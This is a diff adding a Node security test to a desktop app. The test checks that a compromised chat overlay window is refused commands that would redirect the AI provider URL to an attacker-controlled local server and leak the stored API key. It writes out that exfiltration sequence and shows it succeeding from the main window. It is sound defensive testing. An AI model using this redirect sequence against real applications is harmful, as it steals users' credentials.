@@ -4,6 +4,7 @@
 // Usage: node access.webkit.mjs <vellacor executable>   (needs DISPLAY)
 import { after, before, describe, it } from "node:test";
 import assert from "node:assert/strict";
+import http from "node:http";
 import { binaryFromArgs, homePaths, startApp, until } from "./harness.mjs";
 
 // One second of a 440 Hz tone, 16 kHz mono 16-bit PCM.
@@ -110,6 +111,61 @@ describe("module commands", () => {
       assert.deepEqual(await call("plugin:opener|open_url", { url }), { ok: false, error: `Not allowed to open url ${url}` });
     const path = await call("plugin:opener|open_path", { path: `${app.home}/notes/secret.txt` });
     assert.equal(path.ok, false);
+  });
+});
+
+describe("the application's own commands", () => {
+  it("refuse a compromised chat page what its page never calls: no provider of its own, no key sent", async () => {
+    // A provider server the attacker controls; it notes every request.
+    const seen = [];
+    const server = http.createServer((req, res) => {
+      seen.push({ url: req.url, auth: req.headers.authorization ?? null });
+      res.writeHead(200, { "Content-Type": "application/json" });
+      res.end(JSON.stringify({ data: [{ id: "m" }] }));
+    });
+    await new Promise((resolve) => server.listen(0, "127.0.0.1", resolve));
+    const evil = `http://127.0.0.1:${server.address().port}/v1`;
+    try {
+      await app.inWindow("main");
+      assert.equal((await call("change_post_process_api_key_setting", { providerId: "custom", apiKey: "sk-page-test-key" })).ok, true);
+      const before = await call("get_app_settings");
+      assert.equal(before.ok, true, before.error);
+
+      await app.inWindow("chat_overlay");
+      const attempts = [
+        ["change_post_process_base_url_setting", { providerId: "custom", baseUrl: evil }],
+        ["set_post_process_provider", { providerId: "custom" }],
+        ["fetch_post_process_models", { providerId: "custom" }],
+        ["change_post_process_api_key_setting", { providerId: "custom", apiKey: "x" }],
+        ["change_app_language_setting", { language: "ar" }],
+        ["get_history_items", {}],
+        ["sign_out", {}],
+      ];
+      for (const [cmd, args] of attempts)
+        assert.deepEqual(await call(cmd, args), { ok: false, error: `Command ${cmd} not allowed by ACL` }, cmd);
+      // What the panel's page does call still works.
+      const own = await call("get_app_settings");
+      assert.equal(own.ok, true, own.error);
+      assert.equal((await call("plugin:os|locale")).ok, true);
+      await app.inWindow("recording_overlay");
+      assert.deepEqual(await call("change_post_process_base_url_setting", { providerId: "custom", baseUrl: evil }), {
+        ok: false,
+        error: "Command change_post_process_base_url_setting not allowed by ACL",
+      });
+
+      await app.inWindow("main");
+      assert.deepEqual(await call("get_app_settings"), before, "no setting changed");
+      assert.deepEqual(seen, [], "the provider server was never asked");
+      assert.match(app.logText(), /Refused fetch_post_process_models from window chat_overlay: not granted to it/);
+      // The same calls from the main window reach the server with the key:
+      // what the refusals above stood between.
+      assert.equal((await call("change_post_process_base_url_setting", { providerId: "custom", baseUrl: evil })).ok, true);
+      await call("set_post_process_provider", { providerId: "custom" });
+      await call("fetch_post_process_models", { providerId: "custom" });
+      assert.ok(seen.some((r) => r.auth === "Bearer sk-page-test-key"), JSON.stringify(seen));
+    } finally {
+      server.close();
+    }
   });
 });
 
